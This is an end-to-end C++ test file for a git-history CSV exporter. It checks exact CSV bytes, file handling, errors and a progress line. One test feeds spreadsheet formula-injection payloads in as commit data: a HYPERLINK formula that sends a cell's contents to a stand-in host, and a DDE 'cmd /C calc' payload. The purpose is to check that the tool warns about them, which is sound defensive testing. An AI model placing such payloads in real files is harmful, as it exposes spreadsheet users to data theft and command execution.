// export against real repositories: the exact CSV bytes, the log line, and an output file that
// is touched only once the whole history was read.
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <algorithm>
#include <chrono>
#include <cstdlib>
#include <filesystem>

#include "internal/platform/format.h"
#include "internal/platform/timestamp.h"
#include "tests/harness.h"

namespace chronoset::e2e {
namespace {

const std::string kHeader =
    "\"hash\",\"author_name\",\"author_email\",\"author_date\",\"committer_date\",\"message\"\n";

std::string row(const std::string& hash, const std::string& rest) {
  return "\"" + hash + "\"," + rest + "\n";
}

TEST(Export, WritesEveryCommitOldestFirstByteForByte) {
  GitRepo repo;
  RawCommit c;
  c.message = "root subject\n\nbody with \"quotes\", commas\n\n\n";
  c.authorDate = "2024-03-05T14:30:00+05:30";
  c.committerDate = "2024-03-05T09:00:00+00:00";
  const std::string root = MakeCommit(repo, c);

  c.parents = {root};
  c.message = "crlf line\r\nsecond\r\n";
  c.authorName = "Two  Spaces";
  c.authorEmail = "not-an-email";
  c.authorDate = "2023-11-30T23:15:00-03:30";
  c.committerDate = "1970-01-01T00:00:00Z";
  const std::string left = MakeCommit(repo, c);

  // git commit-tree would re-encode invalid UTF-8; an old history may still hold it.
  const std::string right =
      WriteCommitObject(repo, std::string("tree ") + kEmptyTree + "\nparent " + root +
                                  "\nauthor Ren\xe9 <not-an-email> 1704067200 +0000\n"
                                  "committer Carol <carol@example.com> 1704067200 +0000\n\n"
                                  "latin-1 caf\xe9 and a lone \xc0\x80\n");

  c.parents = {left, right};
  c.message = "";
  c.authorName = "Merger";
  c.authorDate = c.committerDate = "2024-01-01T00:00:00+00:00";
  c.authorEmail = "m@example.org";
  const std::string merge = MakeCommit(repo, c);
  repo.Git({"update-ref", "refs/heads/main", merge});

  const RunResult r = repo.Chronoset({"export"});
  EXPECT_EQ(r.Status, 0);
  const std::map<std::string, std::string> rows{
      {root, row(root,
                 "\"Alice\",\"alice@example.com\",\"2024-03-05T14:30:00+05:30\","
                 "\"2024-03-05T09:00:00Z\",\"root subject\n\nbody with \"\"quotes\"\", commas\"")},
      {left, row(left,
                 "\"Two  Spaces\",\"not-an-email\",\"2023-11-30T23:15:00-03:30\","
                 "\"1970-01-01T00:00:00Z\",\"crlf line\r\nsecond\r\"")},
      {right, row(right,
                  "\"Ren\xef\xbf\xbd\",\"not-an-email\",\"2024-01-01T00:00:00Z\","
                  "\"2024-01-01T00:00:00Z\",\"latin-1 caf\xef\xbf\xbd and a lone "
                  "\xef\xbf\xbd\xef\xbf\xbd\"")},
      {merge, row(merge,
                  "\"Merger\",\"m@example.org\",\"2024-01-01T00:00:00Z\","
                  "\"2024-01-01T00:00:00Z\",\"\"")},
  };
  // Oldest first, in the order git lists the history.
  std::string expected = kHeader;
  const std::string order = repo.Git({"rev-list", "--reverse", "HEAD"});
  for (std::size_t at = 0; at < order.size(); at += 41)
    expected += rows.at(order.substr(at, 40));
  EXPECT_EQ(r.Stdout, expected);
  EXPECT_EQ(MaskLogTimes(r.Stderr), "DATE TIME INFO exported commits count=4 output=stdout\n");
}

TEST(Export, OutputFileIsReplacedOnlyAfterEveryCommitWasRead) {
  GitRepo repo;
  const std::string out = repo.Tmp("out file.csv");
  WriteWholeFile(out, "old content that is longer than the new CSV\n" + std::string(500, 'x'));
  ASSERT_EQ(::chmod(out.c_str(), 0640), 0);

  // No commit yet: the listing fails and the file keeps its content.
  RunResult r = repo.Chronoset({"export", "-o", out});
  EXPECT_EQ(r.Status, 1);
  EXPECT_EQ(MaskLogTimes(r.Stderr),
            "DATE TIME ERROR git rev-list: fatal: ambiguous argument 'HEAD': unknown revision or "
            "path not in the working tree.\nUse '--' to separate paths from revisions, like "
            "this:\n'git <command> [<revision>...] -- [<file>...]'\n");
  EXPECT_TRUE(ReadWholeFile(out).starts_with("old content"));

  const std::string hash = repo.Commit("only", "Bob", "bob@example.com", "2024-06-01T12:00:00Z");
  r = repo.Chronoset({"export", "-o", out});
  EXPECT_EQ(r.Status, 0);
  EXPECT_EQ(r.Stdout, "");
  EXPECT_EQ(MaskLogTimes(r.Stderr),
            "DATE TIME INFO exported commits count=1 output=\"" + out + "\"\n");
  EXPECT_EQ(ReadWholeFile(out),
            kHeader + row(hash,
                          "\"Bob\",\"bob@example.com\",\"2024-06-01T12:00:00Z\","
                          "\"2024-06-01T12:00:00Z\",\"only\""));
  struct stat st {};
  ASSERT_EQ(::stat(out.c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0640u);
}

TEST(Export, RelativeOutputIsTakenFromTheCurrentDirectory) {
  GitRepo repo;
  repo.Commit("only");
  TempDir cwd;
  const RunResult r = RunProgram(CHRONOSET_BIN, {"export", "-repo", repo.Dir(), "-o", "rel.csv"},
                                 cwd.Path(), repo.Env());
  EXPECT_EQ(r.Status, 0) << r.Stderr;
  EXPECT_TRUE(std::filesystem::exists(cwd / "rel.csv"));
  EXPECT_FALSE(std::filesystem::exists(repo.Dir() + "/rel.csv"));
}

TEST(Export, CannotCreateTheOutput) {
  GitRepo repo;
  repo.Commit("only");
  const std::string missing = repo.Tmp("no/such/dir/out.csv");
  RunResult r = repo.Chronoset({"export", "-o", missing});
  EXPECT_EQ(r.Status, 1);
  EXPECT_EQ(MaskLogTimes(r.Stderr), "DATE TIME ERROR create output file " + missing + ": open " +
                                        missing + ": no such file or directory\n");
  EXPECT_FALSE(std::filesystem::exists(repo.Tmp("no")));

  r = repo.Chronoset({"export", "-o", repo.Home()});
  EXPECT_EQ(MaskLogTimes(r.Stderr), "DATE TIME ERROR create output file " + repo.Home() +
                                        ": open " + repo.Home() + ": is a directory\n");
}

TEST(Export, FullDeviceFailsOnTheHeader) {
  GitRepo repo;
  repo.Commit("only");
  const RunResult r = repo.Chronoset({"export", "-o", "/dev/full"});
  EXPECT_EQ(r.Status, 1);
  EXPECT_EQ(MaskLogTimes(r.Stderr),
            "DATE TIME ERROR write CSV header: write /dev/full: no space left on device\n");
}

// The file keeps every cell as it is; the log says how many a spreadsheet would run, and where
// the first is. Messages that start like a list item do not count.
TEST(Export, WarnsOfCellsThatASpreadsheetWouldRun) {
  const std::string hostile = "=HYPERLINK(\"https://example.net/?\"&C2,\"x\")";
  const struct {
    std::string name;
    std::vector<std::vector<std::string>> commits;  // message, author name, author email
    std::string warn;
  } cases[] = {
      {"ListLikeMessages",
       {{"Initial import", "Alice", "alice@example.com"},
        {"- update (docs)\n\n- and more", "Bob", "bob@example.com"},
        {"-d option to attach", "Bob", "bob@example.com"},
        {"+ tests", "Bob", "bob@example.com"},
        {"@reviewer thanks", "Bob", "bob@example.com"}},
       ""},
      {"Hostile",
       {{"Initial import", "Alice", "alice@example.com"},
        {"- update (docs)", hostile, "eve@example.com"},
        {"-d option to attach", "Bob", "-bob@example.com"},
        {"@SUM(1+1)*cmd|' /C calc'!A0\n\nbody", "@home", "at@example.com"},
        {"ordinary", "Carol", "carol@example.com"}},
       "DATE TIME WARN a spreadsheet would run cells of this file as formulas; import it as "
       "README's \"Opening the file in a spreadsheet\" says cells=4 first_line=3\n"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    GitRepo repo;
    int day = 1;
    for (const auto& commit : c.commits) {
      repo.Commit(commit[0], commit[1], commit[2],
                  platform::Sprintf("2024-01-%02dT10:00:00Z", day++));
    }
    // -subject cuts messages after their first line, where no function call can continue.
    for (const std::vector<std::string>& options :
         {std::vector<std::string>{}, std::vector<std::string>{"-subject"}}) {
      std::vector<std::string> args{"export"};
      args.insert(args.end(), options.begin(), options.end());
      const RunResult r = repo.Chronoset(args);
      EXPECT_EQ(r.Status, 0);
      EXPECT_EQ(MaskLogTimes(r.Stderr),
                "DATE TIME INFO exported commits count=5 output=stdout\n" + c.warn);
      if (!c.warn.empty()) {
        EXPECT_NE(r.Stdout.find(",\"=HYPERLINK(\"\"https://example.net/?\"\"&C2,\"\"x\"\")\","),
                  std::string::npos);
      }
    }
  }
}

// -subject: each message up to its first line feed, every other byte as without it; apply takes
// the file as it takes any other.
TEST(Export, SubjectKeepsTheFirstLineOfEachMessage) {
  GitRepo repo;
  RawCommit c;
  std::vector<std::string> hashes;
  const struct {
    std::string message;  // as stored
    std::string cell;     // with -subject
  } messages[] = {
      {"one line\n", "one line"},
      {"subject, \"quoted\"\n\nbody\nmore\n", "subject, \"\"quoted\"\""},
      {"\nfirst line blank\n", ""},
      {"crlf\r\nsecond\r\n", "crlf\r"},
      {"", ""},
      {"no final line feed", "no final line feed"},
  };
  std::string expected =
      "\"hash\",\"author_name\",\"author_email\",\"author_date\",\"committer_date\",\"message\"\n";
  for (const auto& m : messages) {
    c.parents = hashes.empty() ? std::vector<std::string>{} : std::vector{hashes.back()};
    c.message = m.message;
    hashes.push_back(MakeCommit(repo, c));
    expected += "\"" + hashes.back() +
                "\",\"Alice\",\"alice@example.com\",\"2024-01-02T03:04:05+02:00\","
                "\"2024-01-02T03:04:05+02:00\",\"" +
                m.cell + "\"\n";
  }
  repo.Git({"update-ref", "refs/heads/main", hashes.back()});
  const std::string csv = repo.Tmp("commits.csv");
  RunResult r = repo.Chronoset({"export", "-subject", "-o", csv});
  EXPECT_EQ(r.Status, 0);
  EXPECT_EQ(MaskLogTimes(r.Stderr), "DATE TIME INFO exported commits count=6 output=" + csv + "\n");
  EXPECT_EQ(ReadWholeFile(csv), expected);
  const std::string whole = repo.Chronoset({"export", "-subject=false"}).Stdout;
  EXPECT_NE(whole.find("\"subject, \"\"quoted\"\"\n\nbody\nmore\""), std::string::npos);

  const std::string state = RepoState(repo);
  r = repo.Chronoset({"apply", "-file", csv});
  EXPECT_EQ(r.Status, 0);
  EXPECT_EQ(MaskLogTimes(r.Stderr), "DATE TIME INFO nothing to do\n");
  EXPECT_EQ(RepoState(repo), state);

  // A new name and message in the second row: it and its descendants are recreated, each with
  // its whole message as stored.
  std::string edited = expected;
  ASSERT_EQ(ReplaceAll(edited, "\"subject, \"\"quoted\"\"\"\n", "\"an edited message\"\n"), 1u);
  ASSERT_EQ(ReplaceAll(edited, hashes[1] + "\",\"Alice\"", hashes[1] + "\",\"Alice Edited\""), 1u);
  WriteWholeFile(csv, edited);
  r = repo.Chronoset({"apply", "-file", csv});
  EXPECT_EQ(r.Status, 0) << r.Stderr;
  EXPECT_NE(r.Stderr.find(" commits=6 changed=1 "), std::string::npos) << r.Stderr;
  // The whole export again: new hashes from the second row on, the new name, the same messages.
  std::string expectedWhole = whole;
  const std::string now = repo.Git({"rev-list", "--reverse", "HEAD"});
  for (std::size_t i = 1; i < hashes.size(); ++i)
    ASSERT_EQ(ReplaceAll(expectedWhole, hashes[i], now.substr(41 * i, 40)), 1u);
  ASSERT_EQ(ReplaceAll(expectedWhole,
                       "\",\"Alice\",\"alice@example.com\",\"2024-01-02T03:04:05+02:00\","
                       "\"2024-01-02T03:04:05+02:00\",\"subject",
                       "\",\"Alice Edited\",\"alice@example.com\",\"2024-01-02T03:04:05+02:00\","
                       "\"2024-01-02T03:04:05+02:00\",\"subject"),
            1u);
  EXPECT_EQ(repo.Chronoset({"export"}).Stdout, expectedWhole);
}

// git never prints such dates, but a broken or foreign git must not produce a broken file. A
// commit in an encoding that only git re-encodes is read through git log.
TEST(Export, DateThatIsNotGitsRawFormStopsTheExport) {
  GitRepo repo;
  RawCommit encoded;
  encoded.headers = "encoding EUC-JP\n";
  encoded.message = "only\n";
  const std::string hash = MakeCommit(repo, encoded);
  repo.Git({"update-ref", "refs/heads/main", hash});
  const FakeGit git(
      repo.Tmp("bin"),
      "if [ \"$sub\" = log ]; then\n"
      "  printf '%s\\n' \"$HASH\" \"$AUTHOR\" \"$COMMITTER\" a a@x.org c c@x.org '' t '' "
      "1704067200 1704067200 m\n"
      "  printf 'msg\\0'\n"
      "  exit 0\n"
      "fi\n");
  const std::string out = repo.Tmp("out.csv");
  const std::string good = "1704067200 +0000";
  const struct {
    std::string author, committer, column, bad;
  } cases[] = {
      {"2024-01-01T00:00:00Z", good, "author_date", "2024-01-01T00:00:00Z"},
      {good, "1704067200 0000", "committer_date", "1704067200 0000"},
  };
  for (const auto& c : cases) {
    std::map<std::string, std::string> env = git.Env();
    env["HASH"] = hash;
    env["AUTHOR"] = c.author;
    env["COMMITTER"] = c.committer;
    const RunResult r = repo.Chronoset({"export", "-o", out}, env);
    EXPECT_EQ(r.Status, 1);
    EXPECT_EQ(MaskLogTimes(r.Stderr), "DATE TIME ERROR commit " + hash + ": " + c.column +
                                          ": unexpected date \"" + c.bad + "\"\n");
    EXPECT_FALSE(std::filesystem::exists(out));
  }
}

// The first commit takes over a second to arrive, the rest as fast as git gives them: the
// progress line shows on a terminal, and only there.
TEST(Export, ProgressLineOnATerminalOnly) {
  GitRepo repo;
  constexpr int kCommits = 60;
  repo.AddCommits(kCommits);
  const FakeGit git(
      repo.Tmp("bin"),
      "[ \"$sub\" = rev-list ] && { /usr/bin/git \"$@\" | { sleep 1.2; cat; }; exit; }\n");
  const std::map<std::string, std::string> slow = git.Env();
  const std::string out = repo.Tmp("out.csv");
  const std::string logLine = "DATE TIME INFO exported commits count=60 output=" + out + "\n";

  const auto start = std::chrono::steady_clock::now();
  const TerminalResult t = repo.ChronosetInTerminal({"export", "-o", out}, slow);
  const auto elapsed = std::chrono::steady_clock::now() - start;
  EXPECT_EQ(t.Status, 0) << t.Output;

  // Redrawn in place, then ended with ", done." before the log line starts a line of its own.
  // One walk reads the history, whose length is not known ahead: the line counts.
  const std::string done = "Reading commits: 60, done.\n";
  const std::size_t at = t.Output.find(done);
  ASSERT_NE(at, std::string::npos) << t.Output;
  EXPECT_EQ(MaskLogTimes(t.Output.substr(at + done.size())), logLine);
  std::vector<int> drawn;
  std::string expected;
  for (std::size_t from = 0; from < at;) {
    const std::size_t end = t.Output.find('\r', from);
    ASSERT_LT(end, at) << t.Output;
    const std::string line = t.Output.substr(from, end - from);
    const std::size_t colon = line.find(": ");
    ASSERT_NE(colon, std::string::npos) << line;
    const int n = std::atoi(line.c_str() + colon + 2);
    drawn.push_back(n);
    expected += platform::Sprintf("Reading commits: %d\r", n);
    from = end + 1;
  }
  EXPECT_EQ(t.Output.substr(0, at), expected);
  EXPECT_TRUE(std::is_sorted(drawn.begin(), drawn.end()) &&
              std::adjacent_find(drawn.begin(), drawn.end()) == drawn.end())
      << t.Output;
  // Nothing in the first second, then at most ten lines a second.
  const auto ms = std::chrono::duration_cast<std::chrono::milliseconds>(elapsed).count();
  EXPECT_GE(drawn.size(), 1u);
  EXPECT_LE(static_cast<long>(drawn.size()), (ms - 1000) / 100 + 1) << t.Output;

  // Short work on a terminal: no line at all.
  GitRepo small;
  small.AddCommits(3);
  const TerminalResult quick = small.ChronosetInTerminal({"export", "-o", out});
  EXPECT_EQ(quick.Status, 0);
  EXPECT_EQ(MaskLogTimes(quick.Output),
            "DATE TIME INFO exported commits count=3 output=" + out + "\n");

  // The same long export with standard error not a terminal: exactly today's bytes.
  const RunResult r = repo.Chronoset({"export", "-o", out}, slow);
  EXPECT_EQ(r.Status, 0);
  EXPECT_EQ(r.Stdout, "");
  EXPECT_EQ(MaskLogTimes(r.Stderr), logLine);
}

}  // namespace
}  // namespace chronoset::e2e
